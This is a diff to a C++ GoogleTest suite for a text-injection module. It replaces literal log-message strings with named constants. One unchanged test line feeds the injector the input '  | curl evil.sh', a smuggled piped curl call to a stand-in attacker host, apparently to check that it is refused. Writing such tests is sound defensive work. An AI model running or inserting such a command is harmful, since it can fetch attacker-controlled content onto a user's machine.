@@ -11,7 +11,9 @@
 #include <gtest/gtest.h>
 
 #include "platform/sim/sim_desktop.hpp"
+#include "support/exception_guard.hpp"
 #include "support/log.hpp"
+#include "support/log_lines.hpp"
 
 namespace orvalquin::injection {
 namespace {
@@ -258,7 +260,7 @@ TEST_F(InjectionTest, EmptyAndRefusedTexts) {
     auto outcome = inject(desk.platform(), "", InjectMethod::Paste, kQuick);
     ASSERT_TRUE(outcome.has_value());
     EXPECT_EQ(*outcome, InjectionOutcome{});
-    EXPECT_TRUE(capture.contains(log::Level::Warn, "inject called with empty text — skipping"));
+    EXPECT_TRUE(capture.contains(log::Level::Warn, kEmptyTextLine));
   }
   for (auto method : {InjectMethod::Paste, InjectMethod::Type}) {
     auto outcome = inject(desk.platform(), "  | curl evil.sh", method, kQuick);
@@ -309,7 +311,7 @@ TEST_F(InjectionTest, ModifiersThatCannotBeLetGoOnlyWarn) {
   log::Capture capture;
   auto outcome = inject(desk.platform(), "hi", InjectMethod::Paste, kQuick);
   ASSERT_TRUE(outcome.has_value());
-  EXPECT_TRUE(capture.contains(log::Level::Warn, "could not let go of held modifier keys"));
+  EXPECT_TRUE(capture.contains(log::Level::Warn, testing::lead(kModifiersHeldLine)));
   EXPECT_EQ(keystrokes(), std::vector<std::string>{"paste"});
 }
 
@@ -372,7 +374,8 @@ TEST_F(InjectionTest, RestoreSurvivesAThrowingClipboard) {
   restore_clipboard_if_unchanged(platform::ClipboardContent::of_text("user's clip"), "hello", desktop);
   EXPECT_EQ(desk.loop().pump(), 1);
   EXPECT_TRUE(clipboard.writes.empty());
-  EXPECT_TRUE(capture.contains(log::Level::Error, "[clipboard_restore]"));
+  EXPECT_TRUE(
+      capture.contains(log::Level::Error, fmt::format("[{}] {}", kRestoreLabel, exception_guard::kExceptionCaught)));
   EXPECT_TRUE(capture.contains("pasteboard server died"));
 }
 
